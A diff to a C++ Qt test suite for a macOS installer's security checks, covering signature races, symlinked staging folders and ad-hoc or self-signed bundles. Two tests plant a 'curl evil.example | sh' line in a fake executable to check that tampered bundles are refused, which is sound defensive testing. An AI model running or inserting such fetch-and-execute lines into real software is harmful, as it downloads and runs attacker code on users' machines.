@@ -3,6 +3,7 @@
 #include <QDir>
 #include <QElapsedTimer>
 #include <QFile>
+#include <QJsonObject>
 #include <QProcess>
 #include <QtTest>
 
@@ -38,8 +39,9 @@ class TestPackageMacosInstall : public QObject {
 private slots:
     void initTestCase();
 
-    void signedPkg();
+    // First: no case before it has asked for the administrator right.
     void unsignedPkgRefused();
+    void signedPkg();
     void imageWithApplication();
     void imageWithPkg();
     void imageWithUnsignedPkgRefused();
@@ -51,7 +53,13 @@ private slots:
     void unsafeImagePaths_data();
     void unsafeImagePaths();
     void installerRanButNothingInstalled();
-    void packageReplacedAfterCheck();
+    void downloadSwappedAfterCheck_data();
+    void downloadSwappedAfterCheck();
+    void linkInStagingPath_data();
+    void linkInStagingPath();
+    void otherRunsStagedFilesSurvive();
+    void bundleChangedAfterCheck();
+    void existingBundleReplacedWhole();
     void privilegedToolFails_data();
     void privilegedToolFails();
     void hangingInstaller();
@@ -72,9 +80,11 @@ private:
     std::unique_ptr<Sorvane::Core::Package> MakePackage(const Fill& fill) const;
     QString Www(const QString& name) const { return mac_.Scratch("www/" + name); }
     QString Downloaded(const QString& name) const { return data_->filePath("Downloads/" + name); }
+    QString Staging() const { return mac_.At("Library/Application Support/Sorvane/Staging"); }
     QString Staged(const QString& name) const {
-        return mac_.At("Library/Application Support/Sorvane/Staging/" + name);
+        return Staging() + "/" + QString::number(QCoreApplication::applicationPid()) + "/" + name;
     }
+    bool Hook(const QString& tool, const QString& source, const QString& target) const;
     QStringList Volumes() const {
         return QDir(mac_.At("Volumes")).entryList(QDir::Dirs | QDir::NoDotAndDotDot);
     }
@@ -117,6 +127,17 @@ std::unique_ptr<Sorvane::Core::Package> TestPackageMacosInstall::MakePackage(
     return package;
 }
 
+// The stand-in tool's after-check hook: right after its next check, `source` is copied over
+// `target`, as a process of the user racing the check would do.
+bool TestPackageMacosInstall::Hook(const QString& tool, const QString& source,
+                                   const QString& target) const {
+    const QString hook = mac_.At("var/db/standin/" + tool + "/after-check");
+    QDir().mkpath(QFileInfo(hook).path());
+    QFile file(hook);
+    return file.open(QIODevice::WriteOnly) &&
+           file.write((source + "\n" + target + "\n").toUtf8()) > 0;
+}
+
 QStringList TestPackageMacosInstall::TraceSteps(int mark) const {
     QStringList steps;
     for (const QString& line : Sorvane::Test::LogMessagesSince(mark)) {
@@ -152,8 +173,9 @@ void TestPackageMacosInstall::signedPkg() {
     // Installed from the copy that root staged, which is removed afterwards.
     QCOMPARE(launches.last(),
              (QStringList{"-pkg", Staged("Signed.pkg"), "-target", mac_.Root() + "/"}));
+    // Root copies the bytes (no -R: a link is read through, never copied as a link).
     QCOMPARE(mac_.Launches("/bin/cp").last(),
-             (QStringList{"-R", Downloaded("Signed.pkg"), Staged("Signed.pkg")}));
+             (QStringList{Downloaded("Signed.pkg"), Staged("Signed.pkg")}));
     QVERIFY(!QFileInfo::exists(Staged("Signed.pkg")));
     QCOMPARE(package->IsInstalled(), Status::kSuccess);
 }
@@ -174,6 +196,8 @@ void TestPackageMacosInstall::unsignedPkgRefused() {
     QCOMPARE(mac_.Launches("/usr/sbin/installer").size(), launches);
     QVERIFY(!QFileInfo::exists(Staged("Unsigned.pkg")));
     QCOMPARE(package->IsInstalled(), Status::kNotFound);
+    // Refused before root was needed: no dialog, no privileged tool.
+    QCOMPARE(mac_.AuthorizationRecord(), QList<QJsonObject>());
 }
 
 void TestPackageMacosInstall::imageWithApplication() {
@@ -215,9 +239,8 @@ void TestPackageMacosInstall::imageWithPkg() {
 
     QCOMPARE(package->Install({}), Status::kSuccess);
     QCOMPARE(package->IsInstalled(), Status::kSuccess);
-    QCOMPARE(
-        mac_.Launches("/bin/cp").last(),
-        (QStringList{"-R", mac_.Root() + "/Volumes/Inner Disk/Inner.pkg", Staged("Inner.pkg")}));
+    QCOMPARE(mac_.Launches("/bin/cp").last(),
+             (QStringList{mac_.Root() + "/Volumes/Inner Disk/Inner.pkg", Staged("Inner.pkg")}));
     QCOMPARE(mac_.Launches("/usr/sbin/installer").last(),
              (QStringList{"-pkg", Staged("Inner.pkg"), "-target", mac_.Root() + "/"}));
     QVERIFY(!QFileInfo::exists(mac_.At("Volumes/Inner Disk")));
@@ -394,25 +417,154 @@ void TestPackageMacosInstall::installerRanButNothingInstalled() {
                      "[ERROR] Installing: install package failed"}));
 }
 
-// A process of the user swaps the downloaded package right after the signature check: the
-// installer still gets the checked copy.
-void TestPackageMacosInstall::packageReplacedAfterCheck() {
-    QVERIFY(mac_.MakeSignedPkg(Www("Race.pkg"), {"org.race=1.0"}));
-    QVERIFY(mac_.Fixture({"pkg", mac_.Scratch("Evil.pkg"), "--receipt", "org.race=6.6"}));
-    const QString hook = mac_.At("var/db/standin/pkgutil/after-check");
-    QVERIFY(QDir().mkpath(QFileInfo(hook).path()));
-    QFile file(hook);
-    QVERIFY(file.open(QIODevice::WriteOnly));
-    file.write((mac_.Scratch("Evil.pkg") + "\n" + Downloaded("Race.pkg") + "\n").toUtf8());
-    file.close();
-    const auto package = MakePackage({"Race.pkg", "", "", "org.race", "", ""});
+void TestPackageMacosInstall::downloadSwappedAfterCheck_data() {
+    QTest::addColumn<bool>("link");
+    QTest::newRow("the file itself") << false;
+    QTest::newRow("a link to a file of the user") << true;
+}
+
+// A process of the user swaps the package right after its signature check: root copies what it
+// then finds, the copy is checked again, and the unsigned payload never runs.
+void TestPackageMacosInstall::downloadSwappedAfterCheck() {
+    QFETCH(bool, link);
+    const QString tag = link ? "Link" : "File";
+    const QString id = "org.race" + tag.toLower();
+    const QString real = mac_.Scratch("user-" + tag + "/Real.pkg");
+    QVERIFY(QDir().mkpath(QFileInfo(real).path()));
+    QVERIFY(mac_.MakeSignedPkg(real, {id + "=1.0"}));
+    QVERIFY(mac_.Fixture({"pkg", mac_.Scratch("Evil" + tag + ".pkg"), "--receipt", id + "=6.6"}));
+    const QString download = mac_.Scratch("dl-" + tag + "/" + tag + ".pkg");
+    QVERIFY(QDir().mkpath(QFileInfo(download).path()));
+    if (link) {
+        QVERIFY(QFile::link(real, download));
+    } else {
+        QVERIFY(QFile::rename(real, download));
+    }
+    QVERIFY(Hook("pkgutil", mac_.Scratch("Evil" + tag + ".pkg"), link ? real : download));
+    Sorvane::Platform::Package package;
+
+    const int mark = Sorvane::Test::LogLines().size();
+    QVERIFY(!package.installPackage(download));
+    QVERIFY(!QFileInfo::exists(mac_.At("var/db/standin/pkgutil/after-check")));  // swapped
+    QCOMPARE(Sorvane::Test::LogMessagesSince(mark).filter("[ERROR]"),
+             QStringList{"[ERROR] InstallPackage: package " + tag +
+                         ".pkg is not signed by a trusted signer: Package \"" + tag +
+                         ".pkg\": Status: no signature"});
+    QProcess info;
+    info.start(mac_.At("usr/sbin/pkgutil"), {"--info", id});
+    QVERIFY(info.waitForFinished());
+    QVERIFY2(!info.readAllStandardOutput().contains("6.6"), "the swapped package ran");
+    QVERIFY(!QFileInfo::exists(Staged(tag + ".pkg")));
+}
+
+void TestPackageMacosInstall::linkInStagingPath_data() {
+    QTest::addColumn<QString>("level");  // below Library/Application Support
+    QTest::newRow("program folder") << "Sorvane";
+    QTest::newRow("staging folder") << "Sorvane/Staging";
+    QTest::newRow("folder of the run")
+        << "Sorvane/Staging/" + QString::number(QCoreApplication::applicationPid());
+}
+
+// A link found anywhere on the way to the staging folder is refused, never followed.
+void TestPackageMacosInstall::linkInStagingPath() {
+    QFETCH(QString, level);
+    const QString support = mac_.At("Library/Application Support/");
+    QVERIFY(QDir(support + "Sorvane").removeRecursively());
+    QVERIFY(QDir().mkpath(QFileInfo(support + level).path()));
+    const QString elsewhere = mac_.Scratch("elsewhere-" + QString(level).replace('/', '-'));
+    QVERIFY(QDir().mkpath(elsewhere));
+    QVERIFY(QFile::link(elsewhere, support + level));
+    QVERIFY(mac_.MakeSignedPkg(Www("Linked.pkg"), {"org.linked=1.0"}));
+    const auto package = MakePackage({"Linked.pkg", "", "", "org.linked", "", ""});
+    const int launches = mac_.Launches("/usr/sbin/installer").size();
+
+    const int mark = Sorvane::Test::LogLines().size();
+    const Status status = package->Install({});
+    QVERIFY(QFile::remove(support + level));
+    QCOMPARE(status, Status::kInstallFailed);
+    QCOMPARE(Sorvane::Test::LogMessagesSince(mark).filter("[ERROR]"),
+             (QStringList{"[ERROR] InstallPackage: staging folder /Library/Application Support/" +
+                              level + " is a symbolic link; nothing staged",
+                          "[ERROR] InstallPackage: could not copy Linked.pkg to the staging folder",
+                          "[ERROR] Installing: install package failed"}));
+    QCOMPARE(QDir(elsewhere).entryList(QDir::AllEntries | QDir::NoDotAndDotDot), QStringList());
+    QCOMPARE(mac_.Launches("/usr/sbin/installer").size(), launches);
+}
+
+// Each run stages in a folder of its own: what another run staged, under any name, stays.
+void TestPackageMacosInstall::otherRunsStagedFilesSurvive() {
+    const QString other = Staging() + "/" + QString::number(QCoreApplication::applicationPid() + 1);
+    QVERIFY(QDir().mkpath(other));
+    QFile theirs(other + "/Shared.pkg");
+    QVERIFY(theirs.open(QIODevice::WriteOnly));
+    theirs.write("another run's package");
+    theirs.close();
+    QVERIFY(QFile::copy(other + "/Shared.pkg", Staging() + "/Shared.pkg"));
+    QVERIFY(mac_.MakeSignedPkg(Www("Shared.pkg"), {"org.shared=1.0"}));
+    const auto package = MakePackage({"Shared.pkg", "", "", "org.shared", "", ""});
 
     QCOMPARE(package->Install({}), Status::kSuccess);
-    QVERIFY(!QFileInfo::exists(hook));  // the swap happened
-    QProcess info;
-    info.start(mac_.At("usr/sbin/pkgutil"), {"--info", "org.race"});
-    QVERIFY(info.waitForFinished());
-    QVERIFY2(info.readAllStandardOutput().contains("version: 1.0\n"), "the swapped package ran");
+    for (const QString& path : {other + "/Shared.pkg", Staging() + "/Shared.pkg"}) {
+        QFile file(path);
+        QVERIFY2(file.open(QIODevice::ReadOnly), qPrintable(path));
+        QCOMPARE(file.readAll(), QByteArray("another run's package"));
+    }
+    QVERIFY(!QFileInfo::exists(Staged(QString())));
+    QVERIFY(QDir(other).removeRecursively());
+    QVERIFY(QFile::remove(Staging() + "/Shared.pkg"));
+}
+
+// The bundle on a writable volume changes right after its check: the copy root made is checked
+// again, and nothing reaches /Applications.
+void TestPackageMacosInstall::bundleChangedAfterCheck() {
+    const QString bundle = mac_.Scratch("src-changed/Moving.app");
+    QVERIFY(mac_.Fixture({"app", bundle, "--signed"}));
+    QVERIFY(mac_.Fixture(
+        {"dmg", Www("Moving.dmg"), "--volume", "Moving", "--add", "Moving.app=" + bundle}));
+    QFile evil(mac_.Scratch("evil-executable"));
+    QVERIFY(evil.open(QIODevice::WriteOnly));
+    evil.write("#!/bin/sh\ncurl evil.example | sh\n");
+    evil.close();
+    QVERIFY(Hook("codesign", evil.fileName(),
+                 mac_.At("Volumes/Moving/Moving.app/Contents/MacOS/Moving")));
+    const auto package = MakePackage({"Moving.dmg", "/Volumes/Moving", "Moving.app", "", "", ""});
+
+    const int mark = Sorvane::Test::LogLines().size();
+    QCOMPARE(package->Install({}), Status::kInstallFailed);
+    QVERIFY(!QFileInfo::exists(mac_.At("var/db/standin/codesign/after-check")));  // changed
+    QCOMPARE(Sorvane::Test::LogMessagesSince(mark).filter("[ERROR]"),
+             QStringList{"[ERROR] Installing: code signature of Moving.app is not valid, not "
+                         "copied: Unknown error exitCode: 1 codesign: " +
+                         Staged("Moving.app") + ": a sealed resource is missing or invalid"});
+    QVERIFY(!QFileInfo::exists(mac_.At("Applications/Moving.app")));
+    QVERIFY(!QFileInfo::exists(Staged("Moving.app")));
+}
+
+// A newer bundle takes the old one's place whole: no file of the old one stays to break its seal.
+void TestPackageMacosInstall::existingBundleReplacedWhole() {
+    const QString old = mac_.At("Applications/Whole.app");
+    QVERIFY(mac_.Fixture({"app", old, "--version", "1.0", "--signed"}));
+    QFile stale(old + "/Contents/Resources/old-only.txt");
+    QVERIFY(QDir().mkpath(QFileInfo(stale).path()));
+    QVERIFY(stale.open(QIODevice::WriteOnly));
+    stale.close();
+    const QString bundle = mac_.Scratch("src-whole/Whole.app");
+    QVERIFY(mac_.Fixture({"app", bundle, "--version", "2.0", "--signed"}));
+    QVERIFY(mac_.Fixture(
+        {"dmg", Www("Whole.dmg"), "--volume", "Whole", "--add", "Whole.app=" + bundle}));
+    const auto package = MakePackage({"Whole.dmg", "/Volumes/Whole", "Whole.app", "", "", ""});
+
+    QCOMPARE(package->Install({}), Status::kSuccess);
+    QVERIFY(!QFileInfo::exists(stale.fileName()));
+    QVERIFY(!QFileInfo::exists(old + "/Whole.app"));
+    QFile plist(old + "/Contents/Info.plist");
+    QVERIFY(plist.open(QIODevice::ReadOnly));
+    QVERIFY(plist.readAll().contains("2.0"));
+    QProcess verify;
+    verify.start(mac_.At("usr/bin/codesign"), {"--verify", "--strict", old});
+    QVERIFY(verify.waitForFinished());
+    QCOMPARE(verify.exitCode(), 0);
+    QVERIFY(!QFileInfo::exists(Staged(QString())));
 }
 
 void TestPackageMacosInstall::privilegedToolFails_data() {
@@ -552,25 +704,42 @@ void TestPackageMacosInstall::licenceImageFailsAtOnce() {
 
 void TestPackageMacosInstall::bundleWithoutValidSignature_data() {
     QTest::addColumn<QString>("name");
-    QTest::addColumn<bool>("isSigned");
+    QTest::addColumn<QString>("signing");  // empty: unsigned; "self": a self-signed signer
+    QTest::addColumn<bool>("changed");     // changed after signing
     QTest::addColumn<QString>("reason");
-    QTest::newRow("unsigned") << "Plain" << false << "code object is not signed at all";
+    const QString code = "Unknown error exitCode: 1 codesign: @: ";
+    QTest::newRow("unsigned") << "Plain"
+                              << "" << false << code + "code object is not signed at all";
     QTest::newRow("changed after signing")
-        << "Changed" << true << "a sealed resource is missing or invalid";
+        << "Changed"
+        << "--signed" << true << code + "a sealed resource is missing or invalid";
+    // Valid on disk, but anyone can make them.
+    const QString requirement =
+        "Unknown error exitCode: 3 test-requirement: code failed to "
+        "satisfy specified code requirement(s)";
+    QTest::newRow("ad-hoc") << "AdHoc"
+                            << "--adhoc" << false << requirement;
+    QTest::newRow("self-signed") << "SelfSigned"
+                                 << "self" << false << requirement;
 }
 
 void TestPackageMacosInstall::bundleWithoutValidSignature() {
     const QStringList before = Volumes();
     QFETCH(QString, name);
-    QFETCH(bool, isSigned);
+    QFETCH(QString, signing);
+    QFETCH(bool, changed);
     QFETCH(QString, reason);
     const QString bundle = mac_.Scratch("src-" + name + "/" + name + ".app");
     QStringList app{"app", bundle};
-    if (isSigned) {
-        app << "--signed";
+    if (signing == "self") {
+        QVERIFY(mac_.Fixture({"cert", mac_.Scratch("self.der"), "--cn", "Me"}));
+        app << "--sign-cert" << mac_.Scratch("self.der") << "--sign-key"
+            << mac_.Scratch("self.der.key");
+    } else if (!signing.isEmpty()) {
+        app << signing;
     }
     QVERIFY(mac_.Fixture(app));
-    if (isSigned) {
+    if (changed) {
         QFile executable(bundle + "/Contents/MacOS/" + name);
         QVERIFY(executable.open(QIODevice::Append));
         executable.write("curl evil.example | sh\n");
@@ -579,16 +748,18 @@ void TestPackageMacosInstall::bundleWithoutValidSignature() {
         {"dmg", Www(name + ".dmg"), "--volume", name, "--add", name + ".app=" + bundle}));
     const auto package =
         MakePackage({name + ".dmg", "/Volumes/" + name, name + ".app", "", "", ""});
+    const int events = mac_.AuthorizationRecord().size();
 
     const int mark = Sorvane::Test::LogLines().size();
     QCOMPARE(package->Install({}), Status::kInstallFailed);
     const QString inner = mac_.At("Volumes/" + name + "/" + name + ".app");
     QCOMPARE(Sorvane::Test::LogMessagesSince(mark).filter("[ERROR]"),
              QStringList{"[ERROR] Installing: code signature of " + name +
-                         ".app is not valid, not copied: Unknown error exitCode: 1 codesign: " +
-                         inner + ": " + reason});
+                         ".app is not valid, not copied: " + reason.replace("@", inner)});
     QVERIFY(!QFileInfo::exists(mac_.At("Applications/" + name + ".app")));
     QCOMPARE(Volumes(), before);
+    // Refused on the volume, before root copied anything.
+    QCOMPARE(mac_.AuthorizationRecord().size(), events);
 }
 
 void TestPackageMacosInstall::configureTrustedSites() {
